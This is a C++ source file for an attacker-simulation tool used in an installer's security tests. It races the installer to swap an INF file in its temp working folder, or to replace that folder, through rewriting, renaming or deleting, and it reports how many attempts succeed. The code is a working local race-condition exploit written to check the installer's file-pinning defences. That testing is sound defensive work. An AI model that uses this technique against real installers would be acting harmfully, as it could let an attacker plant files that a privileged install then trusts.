// The swapper: another process of the same user that tries to put its own file in
// the place of one the installer has written, while the installer runs (the INF
// swap). Built with mingw (x86_64, console), run under the same Wine prefix.
//
// Usage: swapper.exe TEMPDIR NAME PAYLOAD STOPFILE REPORT
//   Waits for NAME in a working folder below TEMPDIR ($Pellmor*.Tmp), and 20 ms
//   more (the installer's own moment between writing the file and pinning it is
//   left to the unit tests; this is the attacker who comes afterwards, who won
//   every time before the pins), then every millisecond until STOPFILE exists
//   tries three ways to put PAYLOAD's bytes in its place: rewriting it, renaming
//   it away and creating a new one, deleting it and creating a new one. The first
//   way that succeeds ends the attack. REPORT gets one line:
//   "attempts N rewritten R renamed M deleted D".
// Usage: swapper.exe --once FILE PAYLOAD REPORT
//   The same three ways, once each in turn until one works, against FILE: shows
//   that the attack works on a file nobody holds.
// Usage: swapper.exe --folder TEMPDIR STOPFILE REPORT
//   The folder substitution: until STOPFILE exists, tries as fast as it can to
//   delete the working folder a run makes in TEMPDIR (a fresh folder is empty,
//   and the user may delete an empty folder of the temp folder whatever its
//   DACL) and, when that works, makes its own of that name with its marker
//   racer.txt in it. REPORT gets "seen N replaced R" (N: names found made, R:
//   replaced). --folder-once FOLDER REPORT does the same once to FOLDER, which
//   nobody holds: shows that it works.
#include <windows.h>

#include <cstdio>
#include <cstring>

namespace {

constexpr DWORD kAllSharing = FILE_SHARE_READ | FILE_SHARE_WRITE | FILE_SHARE_DELETE;

char g_payload[65536];
DWORD g_payload_size;

bool WriteNew(const char* path, DWORD disposition) {
  HANDLE file = CreateFileA(path, GENERIC_WRITE, kAllSharing, nullptr, disposition, FILE_ATTRIBUTE_NORMAL, nullptr);
  if (file == INVALID_HANDLE_VALUE) return false;
  DWORD written = 0;
  bool all = WriteFile(file, g_payload, g_payload_size, &written, nullptr) && written == g_payload_size;
  CloseHandle(file);
  return all;
}

struct Tally {
  long attempts, rewritten, renamed, deleted;
};

// One round of the three ways; true when one of them put the payload in place.
bool Attack(const char* target, Tally* tally) {
  ++tally->attempts;
  if (WriteNew(target, TRUNCATE_EXISTING)) return ++tally->rewritten, true;
  char moved[MAX_PATH + 16];
  std::snprintf(moved, sizeof moved, "%s.moved", target);
  if (MoveFileExA(target, moved, MOVEFILE_REPLACE_EXISTING) && WriteNew(target, CREATE_NEW))
    return ++tally->renamed, true;
  if (DeleteFileA(target) && WriteNew(target, CREATE_NEW)) return ++tally->deleted, true;
  return false;
}

// The first file NAME in a folder $Pellmor*.Tmp below `temp`, into `target`.
bool FindTarget(const char* temp, const char* name, char* target) {
  char pattern[MAX_PATH];
  std::snprintf(pattern, sizeof pattern, "%s\\$Pellmor*.Tmp", temp);
  WIN32_FIND_DATAA found;
  HANDLE search = FindFirstFileA(pattern, &found);
  if (search == INVALID_HANDLE_VALUE) return false;
  bool hit = false;
  do {
    std::snprintf(target, MAX_PATH, "%s\\%s\\%s", temp, found.cFileName, name);
    hit = GetFileAttributesA(target) != INVALID_FILE_ATTRIBUTES;
  } while (!hit && FindNextFileA(search, &found));
  FindClose(search);
  return hit;
}

bool Exists(const char* path) { return GetFileAttributesA(path) != INVALID_FILE_ATTRIBUTES; }

void Report(const char* path, const Tally& tally) {
  FILE* out = std::fopen(path, "wb");
  if (!out) return;
  std::fprintf(out, "attempts %ld rewritten %ld renamed %ld deleted %ld\n", tally.attempts, tally.rewritten,
               tally.renamed, tally.deleted);
  std::fclose(out);
}

bool LoadPayload(const char* path) {
  FILE* in = std::fopen(path, "rb");
  if (!in) return false;
  g_payload_size = static_cast<DWORD>(std::fread(g_payload, 1, sizeof g_payload, in));
  std::fclose(in);
  return true;
}

// Deletes the folder and makes its own of that name with its marker in it.
bool Substitute(const char* folder) {
  if (!RemoveDirectoryA(folder) || !CreateDirectoryA(folder, nullptr)) return false;
  char marker[MAX_PATH + 16];
  std::snprintf(marker, sizeof marker, "%s\\racer.txt", folder);
  std::snprintf(g_payload, sizeof g_payload, "the racer's own");
  g_payload_size = static_cast<DWORD>(std::strlen(g_payload));
  return WriteNew(marker, CREATE_NEW);
}

void ReportFolders(const char* path, long seen, long replaced) {
  FILE* out = std::fopen(path, "wb");
  if (!out) return;
  std::fprintf(out, "seen %ld replaced %ld\n", seen, replaced);
  std::fclose(out);
}

// The names a run takes first are known in advance: the racer tries, as fast as
// it can, to delete each of them ($Pellmor.Tmp, $Pellmor-2.Tmp), which fails
// until a run has made it and succeeds in the moment before the run holds it.
// A name is attacked until that works or the folder is seen held (deleting it
// fails for its sharing, or for the protection of an elevated run's DACL).
int RaceForFolders(const char* temp, const char* stop, const char* report) {
  constexpr int kNames = 2;
  char names[kNames][MAX_PATH];
  std::snprintf(names[0], MAX_PATH, "%s\\$Pellmor.Tmp", temp);
  std::snprintf(names[1], MAX_PATH, "%s\\$Pellmor-2.Tmp", temp);
  bool settled[kNames] = {};
  long seen = 0, replaced = 0;
  for (long round = 0; !(round % 256 == 0 && Exists(stop)); ++round) {
    for (int i = 0; i < kNames; ++i) {
      if (settled[i]) continue;
      if (RemoveDirectoryA(names[i])) {
        ++seen;
        settled[i] = true;
        if (CreateDirectoryA(names[i], nullptr)) {
          char marker[MAX_PATH + 16];
          std::snprintf(marker, sizeof marker, "%s\\racer.txt", names[i]);
          std::snprintf(g_payload, sizeof g_payload, "the racer's own");
          g_payload_size = static_cast<DWORD>(std::strlen(g_payload));
          if (WriteNew(marker, CREATE_NEW)) ++replaced;
        }
      } else if (GetLastError() != ERROR_FILE_NOT_FOUND && GetLastError() != ERROR_PATH_NOT_FOUND) {
        ++seen;  // there, and held
        settled[i] = true;
      }
    }
  }
  ReportFolders(report, seen, replaced);
  return 0;
}

}  // namespace

int main(int argc, char** argv) {
  Tally tally{};
  if (argc == 5 && !std::strcmp(argv[1], "--folder")) return RaceForFolders(argv[2], argv[3], argv[4]);
  if (argc == 4 && !std::strcmp(argv[1], "--folder-once")) {
    ReportFolders(argv[3], 1, Substitute(argv[2]) ? 1 : 0);
    return 0;
  }
  if (argc == 5 && !std::strcmp(argv[1], "--once")) {
    if (!LoadPayload(argv[3])) return 2;
    Attack(argv[2], &tally);
    Report(argv[4], tally);
    return 0;
  }
  if (argc != 6 || !LoadPayload(argv[3])) {
    std::fprintf(stderr, "usage: swapper.exe TEMPDIR NAME PAYLOAD STOPFILE REPORT | --once FILE PAYLOAD REPORT\n");
    return 2;
  }
  char target[MAX_PATH];
  while (!FindTarget(argv[1], argv[2], target)) {
    if (Exists(argv[4])) {
      Report(argv[5], tally);
      return 1;  // the file never came
    }
    Sleep(1);
  }
  Sleep(20);
  while (!Exists(argv[4]) && !Attack(target, &tally)) Sleep(1);
  Report(argv[5], tally);
  return 0;
}
